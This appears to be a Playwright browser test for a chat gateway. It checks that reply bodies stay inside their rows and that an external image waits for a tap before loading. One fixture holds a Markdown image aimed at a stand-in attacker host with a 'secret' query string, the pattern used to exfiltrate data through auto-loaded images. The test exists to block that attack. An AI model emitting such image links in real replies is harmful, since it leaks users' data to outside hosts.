/*
 * Runs a real browser against a running gateway to check how reply bodies behave: a body must stay
 * inside its row, and a picture on another host must wait for a tap. The setup signs in one phone
 * page, starts recording requests and seeds two conversations, one with the covering replies and
 * one with two pictures. The tests share that page and its two URL lists, so they build on the
 * state left by the setup and by the cases before them.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Browser, BrowserContext, Page, Request } from 'playwright-core';
import type { Gateway } from '../devgateway/server.ts';
import { COVERING_REPLIES } from '../src/render/covering-replies.ts';
import { launchBrowser, startAppGateway } from './harness.ts';
import { openFromDrawer, seedConversations, signedInPhone } from './screen-setup.ts';

const t = Date.now() - 60_000;
const EARLIER = '这是上面的正常回答。\n\n'.repeat(6);
const PICTURES =
  '外部图片 ![示意图](https://attacker.invalid/p.png?q=secret) 与本机图片 ![图表](/api/media/chart.png)';
// A 1×1 PNG for the outside host, which the test answers itself.
const PNG = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==',
  'base64',
);

/**
 * Builds a stored conversation with one fixed exchange followed by a question and answer per
 * reply. Ids count from 1, so replies[0] becomes `${id}-a1`, the id the tests look up. Times rise
 * strictly: the pair at i = 0 gets t + 2 and t + 3, the pair at i = 1 gets t + 4 and t + 5.
 */
function conversation(id: string, replies: readonly string[]) {
  const messages = [
    { id: `${id}-q0`, role: 'user', content: '第一个问题', createdAt: t },
    { id: `${id}-a0`, role: 'assistant', content: EARLIER, createdAt: t + 1 },
  ];
  replies.forEach((content, i) => {
    messages.push({
      id: `${id}-q${i + 1}`,
      role: 'user',
      content: `问题 ${i + 1}`,
      createdAt: t + 2 + 2 * i,
    });
    messages.push({ id: `${id}-a${i + 1}`, role: 'assistant', content, createdAt: t + 3 + 2 * i });
  });
  return { id, title: id, messages, createdAt: t, updatedAt: t + 100 };
}

describe('reply bodies in the conversation', () => {
  let browser: Browser;
  let gateway: Gateway;
  let context: BrowserContext;
  let page: Page;
  // Two separate records: the route handler fills this one, the page's request event fills the
  // next. Neither is cleared between tests, so an empty result covers the time since setup as
  // well.
  const outside: string[] = [];
  const requests: string[] = [];
  beforeAll(async () => {
    [browser, gateway] = await Promise.all([launchBrowser(), startAppGateway()]);
    ({ page, context } = await signedInPhone(browser, gateway));
    // Must be attached before the seeding and before a conversation is opened, or an early picture
    // request would go unrecorded.
    page.on('request', (request: Request) => requests.push(request.url()));
    await context.route(
      (url) => url.hostname === 'attacker.invalid',
      (route) => {
        outside.push(route.request().url());
        return route.fulfill({ status: 200, contentType: 'image/png', body: PNG });
      },
    );
    await seedConversations(page, [
      conversation('覆盖上文', COVERING_REPLIES),
      conversation('图片', [PICTURES]),
    ]);
  });
  afterAll(async () => {
    // The optional calls matter when beforeAll fails half way: what was never assigned is skipped,
    // and the rest is still closed.
    await context?.close();
    await browser?.close();
    await gateway?.close();
  });

  it.each(COVERING_REPLIES.map((reply, i) => [i + 1, reply] as const))(
    'reply %i (%j) paints only inside its own row',
    async (i) => {
      // Only the first case opens the conversation. The later ones rely on the page still showing
      // it, so the cases have to run in order, starting with the first.
      if (i === 1) await openFromDrawer(page, '覆盖上文');
      const row = page.locator(`[data-message-id="覆盖上文-a${i}"]`);
      // The list mounts only rows near the viewport: scroll up until this one is there.
      await expect
        .poll(async () => {
          if ((await row.count()) > 0) return true;
          await page.locator('.message-list').evaluate((list) => list.scrollBy(0, -600));
          return false;
        })
        .toBe(true);
      await row.scrollIntoViewIfNeeded();
      await row.locator('.md-body').waitFor();
      // The body's box stays in its row, and no point of the screen outside that box hits
      // anything of the body: the row's own padding and actions included.
      const escaped = await row.evaluate((el) => {
        // elementFromPoint only sees the viewport, so the row is centred before either box is
        // measured; measuring first would give stale coordinates.
        el.scrollIntoView({ block: 'center' });
        const body = el.querySelector('.md-body') as HTMLElement;
        const own = el.getBoundingClientRect();
        const box = body.getBoundingClientRect();
        const hits: string[] = [];
        // Catches a body whose own box leaves the row. The grid below catches descendants that
        // stick out of a body box that is itself well placed.
        if (box.top < own.top || box.bottom > own.bottom || box.left < own.left || box.right > own.right)
          hits.push(
            `body ${Math.round(box.top)}–${Math.round(box.bottom)} outside row ${Math.round(own.top)}–${Math.round(own.bottom)}`,
          );
        // Probes the whole screen on a grid, 6 px apart down and 12 px apart across, rather than
        // every pixel.
        for (let y = 1; y < innerHeight; y += 6)
          for (let x = 1; x < innerWidth; x += 12) {
            // A pixel of slack: the clip is snapped to whole pixels.
            if (y > box.top - 1 && y < box.bottom + 1 && x > box.left - 1 && x < box.right + 1) continue;
            const hit = document.elementFromPoint(x, y);
            // contains is also true for the body itself, so both the body and its descendants
            // count as escaped here.
            if (hit && body.contains(hit)) hits.push(`${x},${y}`);
          }
        // Five entries are enough to locate a failure and keep its message readable; an empty list
        // is the pass.
        return hits.slice(0, 5);
      });
      expect(escaped).toEqual([]);
    },
  );

  it('loads no outside picture until it is tapped; the gateway’s own loads at once', async () => {
    await openFromDrawer(page, '图片');
    const row = page.locator('[data-message-id="图片-a1"]');
    // The held picture is a button whose accessible name carries the alt text and the host.
    const hold = row.getByRole('button', { name: '点按加载图片：示意图（attacker.invalid）' });
    await hold.waitFor();
    // Waiting for the gateway's own picture first gives the checks below a meaningful moment: by
    // then the body has rendered and its pictures have begun to load.
    await expect
      .poll(() => requests.some((u) => u.startsWith(`${gateway.url}/api/media/chart.png`)))
      .toBe(true);
    // The Markdown path is relative, yet the src is expected with the gateway's address in front.
    // The list has one entry, so the held picture must have no img element at all.
    await expect(
      row.locator('img').evaluateAll((els) => els.map((el) => el.getAttribute('src'))),
    ).resolves.toEqual([`${gateway.url}/api/media/chart.png`]);
    expect(outside).toEqual([]);
    expect(requests.filter((u) => u.includes('attacker.invalid'))).toEqual([]);
    // boundingBox gives null for an invisible element; the optional chain then makes the size
    // check fail instead of throwing a TypeError.
    const box = await hold.boundingBox();
    expect(box?.height).toBeGreaterThanOrEqual(44);
    await expect(hold.textContent()).resolves.toBe('示意图attacker.invalid · 点按加载图片');
    await hold.tap();
    // Comparing the whole list proves a single request, with its query string intact.
    await expect.poll(() => outside).toEqual(['https://attacker.invalid/p.png?q=secret']);
    await row.locator('img[src="https://attacker.invalid/p.png?q=secret"]').waitFor();
  });
});
